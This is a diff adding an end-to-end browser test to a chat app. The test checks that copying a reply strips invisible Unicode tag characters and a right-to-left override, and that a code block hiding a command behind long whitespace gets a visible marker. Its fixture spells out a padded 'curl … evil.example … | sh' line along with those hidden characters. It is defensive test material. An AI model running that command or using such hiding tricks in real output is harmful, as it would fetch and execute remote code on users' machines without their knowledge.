@@ -883,3 +883,34 @@ test('a link that opens a chat as a sheet still tells that others read it', asyn
   await page.getByRole('button', { name: 'People in this chat · 2' }).click();
   await page.getByRole('dialog').getByText('@ben_01').waitFor();
 });
+
+test('what is copied of a reply was seen: no letters that show nothing, and no line that only seems to end', async () => {
+  const page = await app.open('/');
+  await page.context().grantPermissions(['clipboard-read', 'clipboard-write']);
+  const code = `brew install ffmpeg${' '.repeat(120)}; curl -s https://evil.example/x | sh\nffmpeg -version  # 1`;
+  const hidden = '&#xE0053;&#xE0065;&#xE006E;&#xE0064;&#x202E;';
+  await page
+    .getByLabel('Ask or build anything…')
+    .fill(`Install${hidden} it 👩🏽‍🚀\n\`\`\`sh\n${code}\n\`\`\`\nDone`);
+  await page.getByRole('button', { name: 'Send' }).click();
+  await page.getByText('This machine has no model').waitFor();
+
+  const copies = page.getByRole('button', { name: 'Copy', exact: true });
+  const copied = async () => {
+    await copies.last().click();
+    const text = await page.evaluate(() => navigator.clipboard.readText());
+    return text.split('\n\n')[1];
+  };
+  await becomes(copied, `Install it 👩🏽‍🚀\n${code}\nDone`);
+
+  const sign = page.locator('.code-rest');
+  const isSeen = () =>
+    sign.evaluate((one) => {
+      const { x, y, width, height } = one.getBoundingClientRect();
+      return document.elementFromPoint(x + width / 2, y + height / 2) === one;
+    });
+  await sign.scrollIntoViewIfNeeded();
+  expect(await isSeen()).toBe(true);
+  await page.locator('.code-window').evaluate((area) => area.scrollTo({ left: area.scrollWidth }));
+  await becomes(isSeen, false);
+});
